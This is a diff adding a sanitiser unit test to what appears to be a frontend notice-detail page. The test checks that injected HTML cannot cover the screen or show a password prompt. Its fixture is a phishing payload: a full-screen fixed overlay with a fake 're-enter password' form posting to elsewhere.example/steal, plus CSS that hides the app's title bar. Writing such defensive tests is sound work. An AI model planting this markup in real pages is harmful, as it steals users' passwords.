@@ -264,6 +264,24 @@ describe('notice details', () => {
     expect(content().textContent).toBe('链接')
   })
 
+  it('a hostile notice stays inside its box: no cover over the screen, no password field', async () => {
+    const cover =
+      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:#333">' +
+      '<form action="https://elsewhere.example/steal" method="post"><p>登录已过期</p><input type="password" name="pwd" placeholder="请重新输入密码"><button type="submit">确定</button></form></div>' +
+      '<style>.q-titlebar,.q-titlenview{display:none}</style><p style="color:red">正文</p><img src="/UEdit/net/upload/a.png">'
+    await open(`pages/SQGJ/information/infomationC?guid=${G}`, { scenario: scenario(answering(cover)) })
+    const box = content()
+    expect(box.querySelectorAll('form, input, button, textarea, style')).toHaveLength(0)
+    expect(t.screen().querySelector('[placeholder="请重新输入密码"]')).toBeNull()
+    for (const el of box.querySelectorAll<HTMLElement>('*')) {
+      expect(['', 'static', 'relative']).toContain(getComputedStyle(el).position)
+      expect(el.style.zIndex).toBe('')
+    }
+    expect(box.querySelector<HTMLElement>('p[style]')!.style.color).toBe('red')
+    expect(box.querySelector('img')!.getAttribute('src')).toBe(`${Sys.ApplicationURL}/UEdit/net/upload/a.png`)
+    expect(box.textContent).toBe('登录已过期确定正文')
+  })
+
   it('a Guid that matches nothing shows no notice and no message; a malformed one sends nothing', async () => {
     await open(`pages/SQGJ/information/infomationC?guid=${G}`)
     expect(t.screen().querySelector('.notice-detail-title')).toBeNull()
